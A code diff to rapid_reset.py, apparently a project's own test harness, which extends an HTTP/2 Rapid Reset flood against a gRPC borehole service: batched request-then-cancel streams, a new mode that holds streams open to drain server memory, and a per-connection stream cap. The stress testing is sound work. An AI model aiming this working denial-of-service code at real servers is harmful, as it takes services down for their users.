@@ -3,14 +3,19 @@ RST_STREAM CANCEL, sent in batches on CONNECTIONS TLS connections (a thread each
 reader thread per connection drains the socket and answers SETTINGS and PING. A connection the
 server ends (GOAWAY or closed) is opened again.
 
-  rapid_reset.py [--method=ListBoreholes|GetBoreholeCount] [--batch=N] [--mode=together|apart]
+  rapid_reset.py [--method=NAME] [--encoding=NAME] [--batch=N] [--mode=together|apart|open] [--most=N]
                  PORT CONNECTIONS SECONDS [SRS]
 
---method: the calls (default ListBoreholes in SRS, default ""; GetBoreholeCount of every
-borehole); --batch: streams a write (default 50); --mode: "together" (default) writes each reset
-right after its request, in the write of the batch, "apart" writes the batch's requests, then 2 ms
-later its resets in a write of their own. Prints one line of counts at the end (streams written:
-the server may not have read the last ones of a connection it ended; frames read by kind)."""
+--method: the calls (default ListBoreholes in SRS, default ""; any other name of the service, known
+or not, with only the credentials in its request: GetBoreholeCount counts every borehole);
+--encoding: a grpc-encoding header in each request; --batch: streams a write (default 50); --mode:
+"together" (default) writes each reset right after its request, in the write of the batch, "apart"
+writes the batch's requests, then 2 ms later its resets in a write of their own, "open" writes only
+the requests' HEADERS, never ended nor reset, the server's answers read all the same; --most: the
+streams a connection's thread writes at the most, then it holds its connection to the end (where
+open streams cost the server memory, a fast client would otherwise take the whole machine's).
+Prints one line of counts at the end (streams written: the server may not have read the last ones
+of a connection it ended; frames read by kind, the server's resets by code)."""
 
 import collections
 import os
@@ -23,7 +28,7 @@ import threading
 import time
 
 sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "tests", "dispatch"))
-from stalled_streams import call, credentials, frame, h2_tls_context, list_boreholes_call  # noqa: E402
+from stalled_streams import call, credentials, frame, h2_tls_context, list_boreholes_call, literal  # noqa: E402
 
 CANCEL = 8
 HEADERS, DATA, RST_STREAM, SETTINGS, PING, GOAWAY, WINDOW_UPDATE = 1, 0, 3, 4, 6, 7, 8
@@ -43,6 +48,7 @@ class Connection:
         self.replies = []  # frames the reader wants sent (acks); only the writer sends
         self.goaways = []
         self.frames_read = collections.Counter()
+        self.resets = collections.Counter()  # the server's RST_STREAM by code
         self.reader = threading.Thread(target=self.read_all, daemon=True)
         self.reader.start()
 
@@ -92,6 +98,8 @@ class Connection:
                     self.replies.append(frame(PING, 1, 0, payload))
                 elif kind == GOAWAY:
                     self.goaways.append(int.from_bytes(payload[4:8], "big"))
+                elif kind == RST_STREAM:
+                    self.resets[int.from_bytes(payload[:4], "big")] += 1
                 at += 9 + length
             del buf[:at]
 
@@ -108,11 +116,19 @@ class Connection:
 READ_NAMES = {HEADERS: "headers_read", DATA: "data_read", RST_STREAM: "rst_stream_read"}
 
 
+def hold(conn, end):
+    """Keeps a connection to `end` without new streams, the server's frames read and acknowledged."""
+    while time.monotonic() < end and not conn.closed and not conn.goaways:
+        while conn.replies:
+            conn.send(conn.replies.pop(0))
+        time.sleep(0.05)
+
+
 def attack(port, context, end, shape, totals, lock):
-    block, body, batch, apart = shape
+    block, body, batch, mode, most = shape
     streams = opened = 0
     counts = collections.Counter()
-    while time.monotonic() < end:
+    while time.monotonic() < end and streams < most:
         try:
             conn = Connection(context, port)
         except OSError:
@@ -124,29 +140,34 @@ def attack(port, context, end, shape, totals, lock):
             WINDOW_UPDATE, 0, 0, struct.pack(">I", 1 << 30))
         sid = 1
         # After a GOAWAY the server takes no new stream: the next connection does.
-        while time.monotonic() < end and sid < (1 << 31) - 2 * batch and not conn.goaways:
+        while time.monotonic() < end and streams < most and sid < (1 << 31) - 2 * batch and not conn.goaways:
             while conn.replies:
                 out += conn.replies.pop(0)
             resets = b""
             for _ in range(batch):
-                out += frame(HEADERS, 4, sid, block) + frame(DATA, 1, sid, body)
-                reset = frame(RST_STREAM, 0, sid, struct.pack(">I", CANCEL))
-                if apart:
-                    resets += reset
-                else:
-                    out += reset
+                out += frame(HEADERS, 4, sid, block)
+                if mode != "open":  # an open request is never ended nor reset
+                    out += frame(DATA, 1, sid, body)
+                    reset = frame(RST_STREAM, 0, sid, struct.pack(">I", CANCEL))
+                    if mode == "apart":
+                        resets += reset
+                    else:
+                        out += reset
                 sid += 2
             if not conn.send(out):
                 break
-            if apart:
+            if mode == "apart":
                 time.sleep(APART_S)
                 if not conn.send(resets):
                     break
             streams += batch
             out = b""
+        if streams >= most:
+            hold(conn, end)
         conn.close()
         counts.update(f"GOAWAY {code}" for code in conn.goaways)
         counts.update({name: conn.frames_read[kind] for kind, name in READ_NAMES.items()})
+        counts.update({f"rst_stream_code_{code}": n for code, n in conn.resets.items()})
     with lock:
         totals["streams_written"] += streams
         totals["connections"] += opened
@@ -156,15 +177,19 @@ def attack(port, context, end, shape, totals, lock):
 def main():
     options = [a for a in sys.argv[1:] if a.startswith("--")]
     args = [a for a in sys.argv[1:] if not a.startswith("--")]
-    method, batch, mode = "ListBoreholes", 50, "together"
+    method, encoding, batch, mode, most = "ListBoreholes", None, 50, "together", float("inf")
     for option in options:
         name, _, value = option.partition("=")
-        if name == "--method" and value in ("ListBoreholes", "GetBoreholeCount"):
+        if name == "--method" and value.isidentifier():
             method = value
+        elif name == "--encoding" and value:
+            encoding = value
         elif name == "--batch" and value.isdigit() and int(value) > 0:
             batch = int(value)
-        elif name == "--mode" and value in ("together", "apart"):
+        elif name == "--mode" and value in ("together", "apart", "open"):
             mode = value
+        elif name == "--most" and value.isdigit() and int(value) > 0:
+            most = int(value)
         else:
             raise SystemExit(f"unknown option {option}")
     if len(args) not in (3, 4):
@@ -174,11 +199,13 @@ def main():
     if method == "ListBoreholes":
         block, body = list_boreholes_call(srs, USER)
     else:
-        block, body = call("GetBoreholeCount", credentials(2, USER))
+        block, body = call(method, credentials(2, USER))
+    if encoding:
+        block += literal("grpc-encoding", encoding)
     context = h2_tls_context()
     totals, lock = collections.Counter(), threading.Lock()
     end = time.monotonic() + seconds
-    shape = (block, body, batch, mode == "apart")
+    shape = (block, body, batch, mode, most)
     threads = [threading.Thread(target=attack, args=(port, context, end, shape, totals, lock))
                for _ in range(connections)]
     for t in threads:
